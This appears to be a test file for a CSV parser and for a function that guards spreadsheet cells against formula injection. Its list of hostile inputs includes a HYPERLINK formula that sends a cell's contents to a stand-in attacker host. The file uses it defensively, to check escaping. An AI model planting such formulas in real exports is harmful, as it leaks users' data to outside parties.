/*
 * Checks how delimited text becomes a table and how single cells are written for a spreadsheet.
 * The tables pass a text to csv and compare its rows, while csvDetall is used where the line of an
 * unclosed quote matters too. Separator choice, quoting, line endings and blank lines are
 * exercised together, because a change to one can move cell boundaries in the others. The last
 * block ties guardaCela and treuGuarda together as a pair that must give back the original cell.
 */
import { describe, expect, it } from 'vitest';
import { csv, csvDetall, guardaCela, treuGuarda } from '../../src/fitxers';

describe('delimited text', () => {
  // A quote opens a quoted cell just at the cell's start, so x"y keeps its quote, while text after
  // a closing quote is appended, as "a"b gives ab. Rows with nothing but whitespace in their cells
  // are dropped, yet the spaces of a kept cell stay. One line with ";" against one without is
  // enough to split.
  it.each([
    [
      'a;b;c\n1;2;3',
      [
        ['a', 'b', 'c'],
        ['1', '2', '3'],
      ],
    ],
    [
      'a\tb\n1\t2',
      [
        ['a', 'b'],
        ['1', '2'],
      ],
    ],
    [
      'a,b\n1,2',
      [
        ['a', 'b'],
        ['1', '2'],
      ],
    ],
    [
      'a,b;c\n1,2;3',
      [
        ['a,b', 'c'],
        ['1,2', '3'],
      ],
    ],
    // the separator most lines agree on, not the one the first line holds most of
    [
      'a,b,c;d\nx;y',
      [
        ['a,b,c', 'd'],
        ['x', 'y'],
      ],
    ],
    ['8410076472038\n8412345678905;x', [['8410076472038'], ['8412345678905;x']]],
    [
      '\uFEFFCodi;Nom\r\n1;A\r\n',
      [
        ['Codi', 'Nom'],
        ['1', 'A'],
      ],
    ],
    [
      '"a;b\nc ""d""";e\n2;3',
      [
        ['a;b\nc "d"', 'e'],
        ['2', '3'],
      ],
    ],
    ['x"y;"z"\n', [['x"y', 'z']]],
    ['"a"b;c', [['ab', 'c']]],
    [
      'a;b\n\n   \n ; \n1;2\n\n',
      [
        ['a', 'b'],
        ['1', '2'],
      ],
    ],
    [
      'a;b\r1;2\r\n3;4',
      [
        ['a', 'b'],
        ['1', '2'],
        ['3', '4'],
      ],
    ],
    [
      'a;;c\n;x',
      [
        ['a', '', 'c'],
        ['', 'x'],
      ],
    ],
    [' a ; b ', [[' a ', ' b ']]],
    ['', []],
    ['\n\n', []],
  ])('%j', (text, taula) => expect(csv(text)).toEqual(taula));

  it.each([
    // a quote that never closes: the rows before its line, and that line's number
    ['"obert;\nsense tancar', [], 1],
    [
      'a;b\n1;2\n3;"quatre\n5;6\n7;8',
      [
        ['a', 'b'],
        ['1', '2'],
      ],
      3,
    ],
    [
      'a;b\r\n"x\r\ny";2\r\n"z;3\r\n4;5',
      [
        ['a', 'b'],
        ['x\r\ny', '2'],
      ],
      4,
    ],
  ])('%j gives the rows before the open quote', (text, taula, linia) =>
    expect(csvDetall(text)).toEqual({ taula, cometaOberta: linia }),
  );

  // Each line votes once per separator, however often it holds it. In the Codi;Nom list ";" is on
  // four of four lines and "," on two, so the commas stay in the names. In the last case ";" wins
  // two lines to one; counting the blank lines as lacking it would turn that round.
  it.each([
    // separators inside quotes do not count
    ['"Llet sencera, 1 l, brik";8410076472038', [['Llet sencera, 1 l, brik', '8410076472038']]],
    [
      '"Llet sencera, 1 l, brik";8410076472038\n"Pa, 500 g";8412345678905',
      [
        ['Llet sencera, 1 l, brik', '8410076472038'],
        ['Pa, 500 g', '8412345678905'],
      ],
    ],
    [
      '"a\tb";"c,d,e"\n"f\tg";"h,i"',
      [
        ['a\tb', 'c,d,e'],
        ['f\tg', 'h,i'],
      ],
    ],
    // unquoted commas in names, as spreadsheets save with ";" between cells
    [
      'Codi;Nom\n1;Llet, sencera\n2;Pa\n3;Oli, verge, extra',
      [
        ['Codi', 'Nom'],
        ['1', 'Llet, sencera'],
        ['2', 'Pa'],
        ['3', 'Oli, verge, extra'],
      ],
    ],
    [
      'Codi\tNom, cognom\n1\tA, B\n2\tC',
      [
        ['Codi', 'Nom, cognom'],
        ['1', 'A, B'],
        ['2', 'C'],
      ],
    ],
    // a title line without separator above lines that all have one
    ['Codis\n8410076472038;Llet\n8412345678905;Pa', [['Codis'], ['8410076472038', 'Llet'], ['8412345678905', 'Pa']]],
    // a separator that fewer lines have than lack separates nothing
    [
      '8410076472038\n8412345678905\n8412345678912, el meu',
      [['8410076472038'], ['8412345678905'], ['8412345678912, el meu']],
    ],
    // blank lines do not count either way
    ['\n\n a \n\n1;2\n\n3;4\n', [[' a '], ['1', '2'], ['3', '4']]],
  ])('the separator most lines agree on: %j', (text, taula) => expect(csv(text)).toEqual(taula));

  // The name is matched in either case and after a byte-order mark, and exactly one character may
  // follow the equals sign, so "sep=;;" stays a row. On any later line the same text is plain
  // data.
  it.each([
    [
      'sep=;\nCodi,Nom;x\n1,2;y',
      [
        ['Codi,Nom', 'x'],
        ['1,2', 'y'],
      ],
    ],
    [
      'sep=,\r\na;b,c\r\nd;e,f',
      [
        ['a;b', 'c'],
        ['d;e', 'f'],
      ],
    ],
    ['\uFEFFSEP=|\na|b;c', [['a', 'b;c']]],
    ['sep=\t\na\tb,c', [['a', 'b,c']]],
    ['sep=;', []],
    ['sep=;\r\n', []],
    // not a separator line: the guess, and the line is a row
    [
      'sep=;;\n1;2',
      [
        ['sep=', '', ''],
        ['1', '2'],
      ],
    ],
    ['x\nsep=;\n1;2', [['x'], ['sep=', ''], ['1', '2']]],
  ])('a first line "sep=" names the separator and is no row: %j', (text, taula) => expect(csv(text)).toEqual(taula));

  it('the line of an open quote counts the "sep=" line', () =>
    expect(csvDetall('sep=;\na;b\n"x;y\n1;2')).toEqual({ taula: [['a', 'b']], cometaOberta: 3 }));

  // toEqual ignores keys whose value is undefined, so this holds whether cometaOberta is left out
  // or set to undefined.
  it('a closed file has no open quote', () =>
    expect(csvDetall('"a";"b"\n1;2')).toEqual({
      taula: [
        ['a', 'b'],
        ['1', '2'],
      ],
    }));
});

describe('cells guarded against formulas', () => {
  // what a spreadsheet runs, or takes for a number it then changes
  const HOSTILS = [
    '=HYPERLINK("https://evil.example/?d="&A1;"Obre")',
    '+1+1',
    '-2+3',
    '@SUM(1+1)',
    '\t=1+1',
    '\r=1+1',
    "'=1+1",
    "''+1",
    "'",
    "'abc",
    '-',
    '=',
    '',
    '0012345678905',
    '+34600111222',
    ' =1',
    'a=1',
  ];
  it.each(HOSTILS)('%j is written so that no spreadsheet reads a formula, and read back as it was', (s) => {
    const g = guardaCela(s);
    expect(g).not.toMatch(/^[=+\-@\t\r]/);
    // Text that already begins with an apostrophe and a formula character needs a second
    // apostrophe: '=1+1 is written ''=1+1, and taking one off restores it. Without the second,
    // reading back would eat the user's own.
    expect(treuGuarda(g)).toBe(s);
  });

  it.each([
    ['=1+1', "'=1+1"],
    ['+34600111222', "'+34600111222"],
    ['-2+3', "'-2+3"],
    ['@SUM(1+1)', "'@SUM(1+1)"],
    ["'=1", "''=1"],
    ['abc', 'abc'],
    ["'abc", "'abc"],
    ['0012345678905', '0012345678905'],
  ])('%j is written %j', (s, g) => expect(guardaCela(s)).toBe(g));
});
